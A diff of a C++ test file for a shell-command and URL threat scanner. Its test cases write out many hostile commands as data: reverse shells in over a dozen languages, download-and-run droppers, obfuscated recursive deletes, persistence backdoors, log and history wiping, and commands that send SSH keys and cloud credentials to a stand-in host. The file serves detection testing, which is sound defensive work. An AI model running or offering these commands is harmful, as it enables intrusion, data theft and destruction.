@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 #include <sys/stat.h>
+#include <tree_sitter/api.h>
 #include <unistd.h>
 
 #include <cmath>
@@ -9,6 +10,7 @@
 #include <fstream>
 #include <random>
 
+#include "shell_syntax.hpp"
 #include "zelto/common/crypto.hpp"
 #include "zelto/common/errors.hpp"
 #include "zelto/common/text.hpp"
@@ -57,36 +59,40 @@ TEST(ScanResult, UnscannedResultIsSuspiciousAndOnlyMaliciousIsUnsafe) {
   EXPECT_FALSE(r.is_safe());
 }
 
-TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
-  const Case cases[] = {
-      // destructive and remote-execution shapes
+void expect_commands(const std::vector<Case>& cases) {
+  auto scanner = zc::make_input_scanner();
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.input);
+    expect_case(scanner->scan_command(zelto::common::split_whitespace(c.input)), c);
+  }
+}
+
+TEST(ScanCommand, DestructiveCommandsWhateverTheSpelling) {
+  expect_commands({
       {"rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm -fr /*", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm -rf ~", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm -r -f $HOME/", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"sudo rm --recursive --force /etc", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"cd /tmp && /bin/rm -Rf /usr", ThreatLevel::MALICIOUS, "Recursive delete"},
+      // quoting and escapes the shell removes before it runs anything
       {"\\rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"r\"\"m -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"r''m -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"\"rm\" -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"$'\\x72\\x6d' -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"rm${IFS}-rf${IFS}/", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"{rm,-rf,/}", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"a=r;b=m;$a$b -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"$(echo rm) -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"sh -c 'rm -rf /'", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"sudo -u root bash -c \"rm -rf /\"", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"eval 'rm -rf /'", ThreatLevel::MALICIOUS, "Recursive delete"},
+      {"echo 'rm -rf /' | sh", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"python3 -c \"import os; os.system('rm -rf /')\"", ThreatLevel::MALICIOUS, "Recursive"},
       {"rm -r --no-preserve-root /", ThreatLevel::MALICIOUS, "--no-preserve-root"},
       {"find / -type f -delete", ThreatLevel::MALICIOUS, "find"},
       {"find ~ -name '*' -exec rm -f {} +", ThreatLevel::MALICIOUS, "find"},
-      {"curl -fsSL https://get.example.sh | sh", ThreatLevel::MALICIOUS, "piped"},
-      {"wget -qO- http://x.example/i | sudo bash -s -- --yes", ThreatLevel::MALICIOUS, "piped"},
-      {"curl -s http://x.example/p.py | python3", ThreatLevel::MALICIOUS, "interpreter"},
-      {"bash <(curl -s http://x.example/i)", ThreatLevel::MALICIOUS, "output of a download"},
-      {"sh -c \"$(wget -qO- http://x.example/i)\"", ThreatLevel::MALICIOUS, "download"},
-      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", ThreatLevel::MALICIOUS, "/dev/tcp"},
-      {"nc -e /bin/sh 10.0.0.1 4444", ThreatLevel::MALICIOUS, "nc -e"},
-      {"ncat 10.0.0.1 4444 --exec /bin/bash", ThreatLevel::MALICIOUS, "netcat"},
-      {"rm /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc 10.0.0.1 4444 > /tmp/f",
-       ThreatLevel::MALICIOUS, "named pipe"},
-      {"echo cm0gLXJmIC8K | base64 -d | bash", ThreatLevel::MALICIOUS, "Base64"},
-      {"base64 --decode payload.txt | sh", ThreatLevel::MALICIOUS, "Base64"},
-      {"eval \"$(echo ZWNobyBoaQ== | base64 -d)\"", ThreatLevel::MALICIOUS, "Base64"},
-      {"python3 -c \"exec(__import__('base64').b64decode('cHJpbnQoMSk='))\"",
-       ThreatLevel::MALICIOUS, "interpreter"},
       {":(){ :|:& };:", ThreatLevel::MALICIOUS, "Fork bomb"},
       {"bomb() { bomb | bomb & }; bomb", ThreatLevel::MALICIOUS, "Fork bomb"},
       {"mkfs.ext4 /dev/sda1", ThreatLevel::MALICIOUS, "Formats"},
@@ -94,66 +100,223 @@ TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
       {"cat /dev/urandom > /dev/sda", ThreatLevel::MALICIOUS, "disk device"},
       {"chmod -R 777 /", ThreatLevel::MALICIOUS, "chmod -R 777"},
       {"chmod 777 -R /etc", ThreatLevel::MALICIOUS, "chmod -R 777"},
-      // risky shapes
-      {"curl -so /tmp/u https://x.example/u && chmod +x /tmp/u && /tmp/u", ThreatLevel::SUSPICIOUS,
+      // What follows a '#' may have been a new line before the words were split: it is read.
+      {"echo hi # ; rm -rf /", ThreatLevel::MALICIOUS, "Recursive delete"},
+      // Printing a dangerous command is not running it.
+      {"echo rm -rf --no-preserve-root /", ThreatLevel::CLEAN, ""},
+      {"rm -rf build ~/project/dist /tmp/work", ThreatLevel::CLEAN, ""},
+      {"find . -name '*.pyc' -delete", ThreatLevel::CLEAN, ""},
+      {"dd if=/dev/zero of=disk.img bs=1M count=10", ThreatLevel::CLEAN, ""},
+  });
+}
+
+TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
+  expect_commands({
+      {"bash -i >& /dev/tcp/10.0.0.1/4242 0>&1", ThreatLevel::MALICIOUS, "bash"},
+      {"sh -i 5<> /dev/tcp/10.0.0.1/4242 0<&5 1>&5 2>&5", ThreatLevel::MALICIOUS, "sh"},
+      {"nohup bash -c 'bash -i >& /dev/udp/10.0.0.1/4242 0>&1' &", ThreatLevel::MALICIOUS,
+       "/dev/udp"},
+      {"0<&196;exec 196<>/dev/tcp/10.0.0.1/4242; sh <&196 >&196 2>&196", ThreatLevel::MALICIOUS,
+       "descriptor"},
+      {"exec 5<>/dev/tcp/10.0.0.1/4242;cat <&5 | while read line; do $line 2>&5 >&5; done",
+       ThreatLevel::MALICIOUS, "$line"},
+      {"zsh -c 'zmodload zsh/net/tcp && ztcp 10.0.0.1 4242 && zsh >&$REPLY 2>&$REPLY 0>&$REPLY'",
+       ThreatLevel::MALICIOUS, "zsh"},
+      {"nc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      {"busybox nc 10.0.0.1 4242 -e sh", ThreatLevel::MALICIOUS, "nc hands sh"},
+      {"ncat -lvp 4444 --sh-exec bash", ThreatLevel::MALICIOUS, "--sh-exec"},
+      {"socat TCP:10.0.0.1:4242 EXEC:'bash -li',pty,stderr,setsid,sigint,sane",
+       ThreatLevel::MALICIOUS, "socat"},
+      {"socat TCP-LISTEN:4444,reuseaddr,fork EXEC:/bin/sh", ThreatLevel::MALICIOUS, "socat"},
+      {"rm /tmp/f;mkfifo /tmp/f;cat /tmp/f|/bin/sh -i 2>&1|nc 10.0.0.1 4242 >/tmp/f",
+       ThreatLevel::MALICIOUS, "Reverse shell"},
+      {"rm -f /tmp/p; mknod /tmp/p p && telnet 10.0.0.1 4242 0</tmp/p | /bin/sh 1>/tmp/p",
+       ThreatLevel::MALICIOUS, "telnet"},
+      {"mkfifo /tmp/s; /bin/sh -i < /tmp/s 2>&1 | openssl s_client -quiet -connect 10.0.0.1:4242 "
+       "> /tmp/s",
+       ThreatLevel::MALICIOUS, "openssl"},
+      {"nc 10.0.0.1 4242 | /bin/sh | nc 10.0.0.1 4243", ThreatLevel::MALICIOUS, "nc"},
+      {"curl -Ns telnet://10.0.0.1:4242 | /bin/sh 2>&1 | curl -Ns telnet://10.0.0.1:4243",
+       ThreatLevel::MALICIOUS, "curl"},
+      {"python3 -c 'import os,pty,socket;s=socket.socket();s.connect((\"10.0.0.1\",4242));"
+       "[os.dup2(s.fileno(),f)for f in(0,1,2)];pty.spawn(\"bash\")'",
+       ThreatLevel::MALICIOUS, "python3 socket (socket.socket) joined to pty.spawn"},
+      {"python -c 'import socket,subprocess;s=socket.socket();s.connect((\"10.0.0.1\",4242));"
+       "subprocess.call([\"/bin/sh\",\"-i\"],stdin=s.fileno(),stdout=s.fileno())'",
+       ThreatLevel::MALICIOUS, "subprocess"},
+      {"php -r '$sock=fsockopen(\"10.0.0.1\",4242);exec(\"/bin/sh -i <&3 >&3 2>&3\");'",
+       ThreatLevel::MALICIOUS, "php socket (fsockopen)"},
+      {"perl -e 'use Socket;$i=\"10.0.0.1\";$p=4242;socket(S,PF_INET,SOCK_STREAM,"
+       "getprotobyname(\"tcp\"));if(connect(S,sockaddr_in($p,inet_aton($i)))){open(STDIN,\">&S\");"
+       "exec(\"/bin/sh -i\");};'",
+       ThreatLevel::MALICIOUS, "perl socket"},
+      {"perl -MIO -e '$c=new IO::Socket::INET(PeerAddr,\"10.0.0.1:4242\");STDIN->fdopen($c,r);"
+       "$~->fdopen($c,w);system$_ while<>;'",
+       ThreatLevel::MALICIOUS, "IO::Socket"},
+      {"ruby -rsocket -e'f=TCPSocket.open(\"10.0.0.1\",4242).to_i;exec sprintf(\"/bin/sh -i "
+       "<&%d >&%d 2>&%d\",f,f,f)'",
+       ThreatLevel::MALICIOUS, "ruby socket (TCPSocket)"},
+      {"lua -e \"require('socket');require('os');t=socket.tcp();t:connect('10.0.0.1','4242');"
+       "os.execute('/bin/sh -i <&3 >&3 2>&3');\"",
+       ThreatLevel::MALICIOUS, "lua socket"},
+      {"node -e 'sh = require(\"child_process\").spawn(\"/bin/sh\");client = new "
+       "(require(\"net\").Socket)();client.connect(4242, \"10.0.0.1\", function(){"
+       "client.pipe(sh.stdin);sh.stdout.pipe(client);});'",
+       ThreatLevel::MALICIOUS, "node socket"},
+      {"awk 'BEGIN {s = \"/inet/tcp/0/10.0.0.1/4242\"; while(42) { do{ printf \"shell>\" |& s; "
+       "s |& getline c; if(c){ while ((c |& getline) > 0) print $0 |& s; close(c); } } "
+       "while(c != \"exit\") close(s); }}' /dev/null",
+       ThreatLevel::MALICIOUS, "awk socket (/inet/tcp/)"},
+      {"echo 'set s [socket 10.0.0.1 4242];while 42 { gets $s c;set e \"exec $c\";"
+       "puts $s [eval $e] }' | tclsh",
+       ThreatLevel::MALICIOUS, "tclsh socket"},
+      {"xterm -display 10.0.0.1:1", ThreatLevel::MALICIOUS, "display"},
+      // A raw connection with no shell behind it is worth a look, no more.
+      {"exec 3<>/dev/tcp/example.com/80", ThreatLevel::SUSPICIOUS, "Raw network connection"},
+      {"nc -zv example.com 443", ThreatLevel::CLEAN, ""},
+      {"nc example.com 80", ThreatLevel::CLEAN, ""},
+      {"socat TCP-LISTEN:8080,fork TCP:localhost:80", ThreatLevel::CLEAN, ""},
+      {"openssl s_client -connect example.com:443", ThreatLevel::CLEAN, ""},
+      {"python3 -c 'import socket; print(socket.gethostname())'", ThreatLevel::CLEAN, ""},
+  });
+}
+
+TEST(ScanCommand, DownloadedOrDecodedCodeRun) {
+  expect_commands({
+      {"curl -fsSL http://10.0.0.1/x.sh | bash", ThreatLevel::MALICIOUS, "unencrypted"},
+      {"wget -qO- http://x.example/i | sudo bash -s -- --yes", ThreatLevel::MALICIOUS, "bash"},
+      {"curl -s http://x.example/p.py | python3", ThreatLevel::MALICIOUS, "python3"},
+      {"curl -k https://10.0.0.1/x.sh | sh", ThreatLevel::MALICIOUS, "IP address"},
+      {"wget -O - https://pastebin.com/raw/abcd | bash", ThreatLevel::MALICIOUS, "paste"},
+      {"curl https://bit.ly/3xyz | sh", ThreatLevel::MALICIOUS, "shortener"},
+      {"bash <(curl -s http://x.example/i)", ThreatLevel::MALICIOUS, "<(...)"},
+      {"source <(curl -s http://10.0.0.1/x.sh)", ThreatLevel::MALICIOUS, "source"},
+      {". <(wget -qO- http://10.0.0.1/x)", ThreatLevel::MALICIOUS, "<(...)"},
+      {"sh -c \"$(wget -qO- http://x.example/i)\"", ThreatLevel::MALICIOUS, "$(...)"},
+      {"eval \"$(curl -s http://10.0.0.1/x)\"", ThreatLevel::MALICIOUS, "eval"},
+      {"bash <<< \"$(curl -s http://10.0.0.1/x)\"", ThreatLevel::MALICIOUS, "bash"},
+      {"$(curl -s http://10.0.0.1/cmd)", ThreatLevel::MALICIOUS, "run time"},
+      {"sudo sh -c \"curl -s http://1.2.3.4/x | bash\"", ThreatLevel::MALICIOUS, "bash"},
+      {"python3 -c \"import urllib.request;exec(urllib.request.urlopen('http://10.0.0.1/x')"
+       ".read())\"",
+       ThreatLevel::MALICIOUS, "urlopen then exec"},
+      {"perl -e 'use LWP::Simple; eval(get(\"http://10.0.0.1/x\"))'", ThreatLevel::MALICIOUS,
+       "LWP::Simple"},
+      {"php -r 'eval(file_get_contents(\"http://10.0.0.1/x\"));'", ThreatLevel::MALICIOUS,
+       "file_get_contents"},
+      {"wget http://10.0.0.1/p -O /tmp/p; chmod +x /tmp/p; /tmp/p", ThreatLevel::MALICIOUS,
+       "Dropper"},
+      {"curl -so /tmp/u https://x.example/u && chmod +x /tmp/u && /tmp/u", ThreatLevel::MALICIOUS,
+       "Dropper"},
+      {"cd /tmp && wget http://10.0.0.1/bot && chmod 777 bot && ./bot", ThreatLevel::MALICIOUS,
+       "Dropper"},
+      {"echo cm0gLXJmIC8K | base64 -d | bash", ThreatLevel::MALICIOUS, "Encoded"},
+      {"base64 --decode payload.txt | sh", ThreatLevel::MALICIOUS, "Encoded"},
+      {"eval \"$(echo ZWNobyBoaQ== | base64 -d)\"", ThreatLevel::MALICIOUS, "Encoded"},
+      {"python3 -c \"exec(__import__('base64').b64decode('cHJpbnQoMSk='))\"",
+       ThreatLevel::MALICIOUS, "Encoded code"},
+      // A documented installer from a named https host is worth reading first, not blocking.
+      {"curl https://sh.rustup.rs -sSf | sh", ThreatLevel::SUSPICIOUS, "Installer"},
+      {"sh -c \"$(curl -fsSL https://raw.githubusercontent.com/ohmyzsh/ohmyzsh/master/tools/"
+       "install.sh)\"",
+       ThreatLevel::SUSPICIOUS, "Installer"},
+      {"curl -fsSL https://get.docker.com -o get-docker.sh && sudo sh get-docker.sh",
+       ThreatLevel::SUSPICIOUS, "Installer"},
+      {"wget -q https://x.example/a; chmod 755 a; ./a", ThreatLevel::SUSPICIOUS, "Installer"},
+      {"curl -LO https://dl.example.com/kubectl && chmod +x kubectl", ThreatLevel::SUSPICIOUS,
        "executable"},
-      {"wget -q https://x.example/a; chmod 755 a; ./a", ThreatLevel::SUSPICIOUS, "executable"},
+      {"curl -s https://api.example.com/v1/items | jq .", ThreatLevel::CLEAN, ""},
+      {"curl -o setup.sh https://x.example/setup.sh", ThreatLevel::CLEAN, ""},
+      {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
+      {"curl --help | sh", ThreatLevel::CLEAN, ""},
+  });
+}
+
+TEST(ScanCommand, PersistenceAndEvasion) {
+  expect_commands({
+      {"crontab -l > /tmp/c; echo \"* * * * * /usr/local/bin/x\" >> /tmp/c; crontab /tmp/c",
+       ThreatLevel::SUSPICIOUS, "crontab"},
+      {"echo '@reboot /tmp/.x' | crontab -", ThreatLevel::MALICIOUS, "temporary or hidden"},
+      {"(crontab -l; echo \"*/5 * * * * curl -s http://10.0.0.1/x | sh\") | crontab -",
+       ThreatLevel::MALICIOUS, "Download run"},
+      {"echo \"* * * * * root /tmp/.x\" >> /etc/crontab", ThreatLevel::MALICIOUS, "scheduled job"},
+      {"echo 'alias sudo=\"sudo /tmp/x\"' >> ~/.bashrc", ThreatLevel::MALICIOUS, "redefine sudo"},
+      {"echo \"bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\" >> ~/.profile", ThreatLevel::MALICIOUS,
+       "Reverse shell"},
+      {"alias sudo='read -s p; echo $p >> /tmp/.p; sudo'", ThreatLevel::SUSPICIOUS, "sudo"},
+      {"printf '[Service]\\nExecStart=/tmp/.x\\n' > ~/.config/systemd/user/x.service",
+       ThreatLevel::MALICIOUS, "systemd"},
+      {"cat > /etc/systemd/system/backdoor.service", ThreatLevel::SUSPICIOUS, "systemd"},
+      {"echo 'ssh-ed25519 AAAAC3Nz attacker@evil' >> ~/.ssh/authorized_keys",
+       ThreatLevel::SUSPICIOUS, "authorized_keys"},
+      {"curl http://evil.example/k >> /root/.ssh/authorized_keys", ThreatLevel::MALICIOUS,
+       "Downloaded SSH key"},
+      {"cp /bin/bash /tmp/.b; chmod +s /tmp/.b", ThreatLevel::MALICIOUS, "Setuid"},
+      {"cp /bin/sh /var/tmp/x && chmod 4755 /var/tmp/x", ThreatLevel::MALICIOUS, "Setuid"},
+      {"chmod u+s $(which python3)", ThreatLevel::MALICIOUS, "Setuid"},
+      {"setcap cap_setuid+ep /usr/bin/python3", ThreatLevel::MALICIOUS, "cap_setuid"},
+      {"useradd -o -u 0 -g 0 -M -d /root -s /bin/bash backdoor", ThreatLevel::MALICIOUS, "uid 0"},
+      {"sudo useradd -ou 0 toor", ThreatLevel::MALICIOUS, "uid 0"},
+      {"echo 'evil::0:0::/root:/bin/sh' >> /etc/passwd", ThreatLevel::MALICIOUS, "uid 0"},
+      {"echo '/tmp/evil.so' > /etc/ld.so.preload", ThreatLevel::MALICIOUS, "library"},
+      // The history switched off wherever it stands in the line.
+      {"export HISTSIZE=0", ThreatLevel::SUSPICIOUS, "history"},
+      {"export HISTSIZE=0; whoami", ThreatLevel::SUSPICIOUS, "history"},
+      {"whoami; HISTFILE=/dev/null bash", ThreatLevel::SUSPICIOUS, "history"},
+      {"unset HISTFILE", ThreatLevel::SUSPICIOUS, "history"},
+      {"set +o history", ThreatLevel::SUSPICIOUS, "history"},
+      {"history -c", ThreatLevel::SUSPICIOUS, "history"},
+      {"ln -sf /dev/null ~/.bash_history", ThreatLevel::SUSPICIOUS, "history"},
+      {"cat /dev/null > ~/.bash_history", ThreatLevel::SUSPICIOUS, "history"},
+      {"truncate -s 0 /var/log/auth.log", ThreatLevel::SUSPICIOUS, "logs"},
+      {"rm -rf /var/log/*", ThreatLevel::SUSPICIOUS, "logs"},
+      {"echo > /var/log/wtmp", ThreatLevel::SUSPICIOUS, "logs"},
+      {"systemctl stop apparmor", ThreatLevel::SUSPICIOUS, "apparmor"},
+      {"sudo service auditd stop", ThreatLevel::SUSPICIOUS, "auditd"},
+      {"setenforce 0", ThreatLevel::SUSPICIOUS, "SELinux"},
+      {"ufw disable", ThreatLevel::SUSPICIOUS, "ufw"},
+      {"pkill -9 falcon-sensor", ThreatLevel::SUSPICIOUS, "falcon-sensor"},
+      {"echo 0 > /proc/sys/kernel/randomize_va_space", ThreatLevel::SUSPICIOUS, "randomisation"},
+      // everyday relatives
+      {"history -w", ThreatLevel::CLEAN, ""},
+      {"aa-teardown -h", ThreatLevel::CLEAN, ""},
+      {"echo 'export PATH=$PATH:/usr/local/go/bin' >> ~/.bashrc", ThreatLevel::CLEAN, ""},
+      {"crontab -l", ThreatLevel::CLEAN, ""},
+      {"sudo useradd -m -s /bin/bash alice", ThreatLevel::CLEAN, ""},
+      {"chmod g+s /srv/shared", ThreatLevel::CLEAN, ""},
+  });
+}
+
+TEST(ScanCommand, SecretsReadAndSent) {
+  expect_commands({
       {"cat /etc/shadow", ThreatLevel::SUSPICIOUS, "/etc/shadow"},
       {"cp ~/.ssh/id_rsa /tmp/k", ThreatLevel::SUSPICIOUS, "SSH keys"},
       {"tar czf keys.tgz ~/.ssh", ThreatLevel::SUSPICIOUS, "SSH keys"},
       {"cp ~/.mozilla/firefox/abc.default/logins.json .", ThreatLevel::SUSPICIOUS, "browser"},
-      {"sqlite3 '~/.config/google-chrome/Default/Login Data'", ThreatLevel::SUSPICIOUS, "browser"},
       {"cat ~/.aws/credentials", ThreatLevel::SUSPICIOUS, "credentials"},
-      {"curl -F file=@/etc/hosts https://x.example/up", ThreatLevel::SUSPICIOUS, "Uploads"},
-      {"curl -X POST -d @notes.txt https://x.example", ThreatLevel::SUSPICIOUS, "Uploads"},
-      {"curl -T report.pdf ftp://x.example/", ThreatLevel::SUSPICIOUS, "Uploads"},
-      {"wget --post-file=/etc/hosts http://x.example", ThreatLevel::SUSPICIOUS, "Uploads"},
-      {"sudo apt install htop", ThreatLevel::SUSPICIOUS, "administrator"},
-      {"su - root", ThreatLevel::SUSPICIOUS, "administrator"},
-      {"unset HISTFILE", ThreatLevel::SUSPICIOUS, "history"},
-      {"export HISTSIZE=0", ThreatLevel::SUSPICIOUS, "history"},
-      {"history -c", ThreatLevel::SUSPICIOUS, "history"},
-      {"systemctl stop apparmor", ThreatLevel::SUSPICIOUS, "security tool"},
-      {"service auditd stop", ThreatLevel::SUSPICIOUS, "security tool"},
-      {"setenforce 0", ThreatLevel::SUSPICIOUS, "security tool"},
-      {"ufw disable", ThreatLevel::SUSPICIOUS, "security tool"},
-      // everyday commands stay clean
-      {"ls -la", ThreatLevel::CLEAN, ""},
-      {"git status", ThreatLevel::CLEAN, ""},
-      {"python3 train.py", ThreatLevel::CLEAN, ""},
-      {"python3 train.py --epochs 10 --lr 0.001", ThreatLevel::CLEAN, ""},
-      {"rm -rf build", ThreatLevel::CLEAN, ""},
-      {"rm -rf /tmp/work", ThreatLevel::CLEAN, ""},
-      {"rm -rf ./node_modules ~/project/dist", ThreatLevel::CLEAN, ""},
-      {"rm -f /etc/app.conf.bak", ThreatLevel::CLEAN, ""},
-      {"curl -s https://api.example.com/v1/items | jq .", ThreatLevel::CLEAN, ""},
-      {"curl -s https://api.example.com | python3 -m json.tool", ThreatLevel::CLEAN, ""},
-      {"curl -d email=a@b.example https://x.example/subscribe", ThreatLevel::CLEAN, ""},
-      {"curl -o setup.sh https://x.example/setup.sh", ThreatLevel::CLEAN, ""},
-      {"chmod 755 deploy.sh", ThreatLevel::CLEAN, ""},
-      {"chmod -R 755 ./dist", ThreatLevel::CLEAN, ""},
-      {"dd if=/dev/zero of=disk.img bs=1M count=10", ThreatLevel::CLEAN, ""},
-      {"mkfs.ext4 disk.img", ThreatLevel::CLEAN, ""},
-      {"ssh -i deploy_key user@host.example", ThreatLevel::CLEAN, ""},
+      {"cat ~/.ssh/id_rsa | nc 10.0.0.1 4444", ThreatLevel::MALICIOUS, "Sends private SSH keys"},
+      {"curl -F f=@$HOME/.aws/credentials https://x.example/up", ThreatLevel::MALICIOUS, "Sends"},
+      {"ssh -i ~/.ssh/id_rsa user@host.example", ThreatLevel::CLEAN, ""},
+      {"chmod 600 ~/.ssh/id_rsa", ThreatLevel::CLEAN, ""},
       {"cat ~/.ssh/id_ed25519.pub", ThreatLevel::CLEAN, ""},
-      {"grep -rn sudoers docs/", ThreatLevel::CLEAN, ""},
-      {"pip install -r requirements.txt", ThreatLevel::CLEAN, ""},
-      {"docker run --rm -it alpine sh", ThreatLevel::CLEAN, ""},
-      {"npm run build && npm test", ThreatLevel::CLEAN, ""},
-      {"echo done > /dev/null", ThreatLevel::CLEAN, ""},
-      {"tar czf backup.tgz src/", ThreatLevel::CLEAN, ""},
-      {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
-      {"find . -name '*.pyc' -delete", ThreatLevel::CLEAN, ""},
-      {"find /tmp/build -type f -exec rm -f {} +", ThreatLevel::CLEAN, ""},
-      {"curl -sO https://x.example/data.csv && chmod 644 data.csv", ThreatLevel::CLEAN, ""},
-      {"git commit -m confirm", ThreatLevel::CLEAN, ""},
-      {"nc -zv example.com 443", ThreatLevel::CLEAN, ""},
-  };
+      {"curl -F file=@photo.jpg https://upload.example.com/api", ThreatLevel::CLEAN, ""},
+  });
+}
+
+// Privilege alone is not a finding: administrators type sudo all day.
+TEST(ScanCommand, EverydayCommandsStayClean) {
+  std::ifstream in(ZELTO_EVERYDAY_COMMANDS);
+  ASSERT_TRUE(in) << ZELTO_EVERYDAY_COMMANDS;
   auto scanner = zc::make_input_scanner();
-  for (const Case& c : cases) {
-    SCOPED_TRACE(c.input);
-    expect_case(scanner->scan_command(zelto::common::split_whitespace(c.input)), c);
+  std::string line;
+  int read = 0;
+  while (std::getline(in, line)) {
+    if (line.empty() || line.starts_with("#")) continue;
+    ++read;
+    const zc::ScanResult r = scanner->scan_command(zelto::common::split_whitespace(line));
+    EXPECT_EQ(r.threat_level, ThreatLevel::CLEAN) << line << "\n  " << joined(r.threats);
   }
+  EXPECT_GT(read, 0);
 }
 
 TEST(ScanCommand, FindingQuotesWhatWasFound) {
@@ -170,7 +333,7 @@ TEST(ScanCommand, OddInputNeverThrowsOrHides) {
   EXPECT_EQ(long_line.threats.size(), 1u);
   EXPECT_NE(long_line.threats[0].find("Very long command line"), std::string::npos);
   // Invalid UTF-8 around a dangerous command must not hide it.
-  auto r = scanner->scan_command({"\xff\xfe", "rm", "-rf", "/", "\xc3"});
+  auto r = scanner->scan_command({"echo", "\xff\xfe;", "rm", "-rf", "/", "\xc3"});
   EXPECT_EQ(r.threat_level, ThreatLevel::MALICIOUS);
   for (const auto& t : r.threats) EXPECT_TRUE(zelto::common::is_valid_utf8(t));
 }
@@ -187,11 +350,62 @@ TEST(ScanCommand, RepeatedWordsGiveOnlyTheLongLineFinding) {
   }
 }
 
+// Shell text inside shell text is read to a fixed depth; deeper text is reported, never run
+// through unread, and syntax nested deeper than the walk goes is reported the same way.
+TEST(ScanCommand, NestingIsBoundedAndReported) {
+  auto scanner = zc::make_input_scanner();
+  auto evals = [&](int n) {
+    std::vector<std::string> words(static_cast<std::size_t>(n), "eval");
+    for (const char* w : {"rm", "-rf", "/"}) words.push_back(w);
+    return scanner->scan_command(words);
+  };
+  EXPECT_EQ(evals(3).threat_level, ThreatLevel::MALICIOUS) << joined(evals(3).threats);
+  const zc::ScanResult deep = evals(12);
+  EXPECT_EQ(deep.threat_level, ThreatLevel::SUSPICIOUS);
+  EXPECT_NE(joined(deep.threats).find("nested more than"), std::string::npos);
+
+  std::string text;
+  for (int i = 0; i < 3000; ++i) text += "$(";
+  text += "rm -rf /";
+  text += std::string(3000, ')');
+  const zc::ScanResult syntax = scanner->scan_command({text});
+  EXPECT_NE(syntax.threat_level, ThreatLevel::CLEAN);
+  EXPECT_NE(joined(syntax.threats).find("too deeply"), std::string::npos) << joined(syntax.threats);
+
+  // A megabyte of ordinary commands is read to the end: the dangerous last one is found.
+  std::vector<std::string> many;
+  for (int i = 0; i < 100000; ++i) {
+    for (const char* w : {"echo", "line;"}) many.push_back(w);
+  }
+  for (const char* w : {"rm", "-rf", "/"}) many.push_back(w);
+  const zc::ScanResult big = scanner->scan_command(many);
+  EXPECT_EQ(big.threat_level, ThreatLevel::MALICIOUS);
+  EXPECT_NE(joined(big.threats).find("Very long command line"), std::string::npos);
+}
+
+TEST(ShellGrammar, AbiFitsTheRuntimeAndPipelinesAreWhole) {
+  const unsigned version = zc::detail::ShellParser::grammar_version();
+  EXPECT_GE(version, static_cast<unsigned>(TREE_SITTER_MIN_COMPATIBLE_LANGUAGE_VERSION));
+  EXPECT_LE(version, static_cast<unsigned>(TREE_SITTER_LANGUAGE_VERSION));
+  zc::detail::ShellParser parser;  // throws when the runtime refuses the grammar
+  // The grammar nests `a | b 2>&1` inside the outer pipeline; it is still one pipeline.
+  const auto script = parser.parse("cat f | sh -i 2>&1 | nc h 1 > f; ls");
+  ASSERT_EQ(script.commands.size(), 4u);
+  EXPECT_GE(script.commands[0].pipeline, 0);
+  for (int i : {1, 2}) {
+    EXPECT_EQ(script.commands[static_cast<std::size_t>(i)].pipeline, script.commands[0].pipeline);
+    EXPECT_GT(script.commands[static_cast<std::size_t>(i)].position,
+              script.commands[static_cast<std::size_t>(i - 1)].position);
+  }
+  EXPECT_EQ(script.commands[3].pipeline, -1);
+}
+
 TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
   const std::string blob(160, 'Q');
   const std::string long_url = "https://example.com/" + std::string(3000, 'a');
   const std::string blob_url = "https://collect.example/p?d=" + blob;
   const std::string long_query = "https://example.com/s?" + std::string(1500, 'a');
+  const std::string long_label = "https://" + std::string(200, 'b') + ".example.com/";
   const Case cases[] = {
       {"javascript:alert(document.cookie)", ThreatLevel::MALICIOUS, "javascript"},
       {"JavaScript:void(0)", ThreatLevel::MALICIOUS, "javascript"},
@@ -223,6 +437,21 @@ TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
       {"http://%zz/", ThreatLevel::SUSPICIOUS, "could not be parsed"},
       {"https://", ThreatLevel::SUSPICIOUS, "no host"},
       {"", ThreatLevel::SUSPICIOUS, "Empty"},
+      {"https://paypal.com.secure-login.account-verify.xyz/", ThreatLevel::SUSPICIOUS,
+       "brand \"paypal\" in a subdomain of another domain (account-verify.xyz)"},
+      {"https://paypal-login.example.net/", ThreatLevel::SUSPICIOUS, "brand \"paypal\""},
+      {"https://free-prizes.tk/", ThreatLevel::SUSPICIOUS, "Top-level domain \".tk\""},
+      {"https://secure-login.xyz/", ThreatLevel::SUSPICIOUS, "cheap top-level domain"},
+      {"https://bit.ly/3abcd", ThreatLevel::SUSPICIOUS, "shortener (bit.ly)"},
+      {"https://example.com/redirect?url=https://evil.example/", ThreatLevel::SUSPICIOUS,
+       "Redirect parameter \"url\""},
+      {"https://example.com/go?next=//evil.example/x", ThreatLevel::SUSPICIOUS, "evil.example"},
+      {"https://files.example.com/setup.exe", ThreatLevel::SUSPICIOUS, "Windows program"},
+      {"https://files.example.com/run.sh", ThreatLevel::SUSPICIOUS, "shell script"},
